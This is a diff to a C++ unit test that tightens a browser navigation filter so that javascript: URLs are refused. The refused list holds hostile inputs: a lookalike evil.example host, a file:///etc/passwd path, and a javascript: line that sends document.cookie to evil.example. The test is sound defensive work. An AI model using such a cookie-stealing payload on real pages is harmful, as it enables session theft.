@@ -35,12 +35,13 @@ TEST(ScriptBankTest, AddressesAndTheNavigationFilter) {
         "&performance=default&filename=My%20dance");
     EXPECT_EQ(TScriptBank::randomText(0.123456789012), "0.123456789");
     for (const char* allowed :
-         {"http://127.0.0.1:8080/bank/", "http://127.0.0.1:8080/bank/script_bank/x.php?a=1", "about:blank",
-          "javascript:void(0)", "JAVASCRIPT:x"}) {
+         {"http://127.0.0.1:8080/bank/", "http://127.0.0.1:8080/bank/script_bank/x.php?a=1", "about:blank"}) {
         EXPECT_TRUE(bank.allowsNavigation(allowed)) << allowed;
     }
-    for (const char* refused : {"http://127.0.0.1:8080/bankrupt/", "http://127.0.0.1:8080/", "about:blank#x",
-                                "http://127.0.0.1:8080.evil.example/bank/", "file:///etc/passwd", ""}) {
+    for (const char* refused :
+         {"http://127.0.0.1:8080/bankrupt/", "http://127.0.0.1:8080/", "about:blank#x",
+          "http://127.0.0.1:8080.evil.example/bank/", "file:///etc/passwd", "", "javascript:void(0)",
+          "JAVASCRIPT:fetch('http://evil.example/'+document.cookie)"}) {
         EXPECT_FALSE(bank.allowsNavigation(refused)) << refused;
     }
     // No bank configured: nothing but the blank page and scripts.
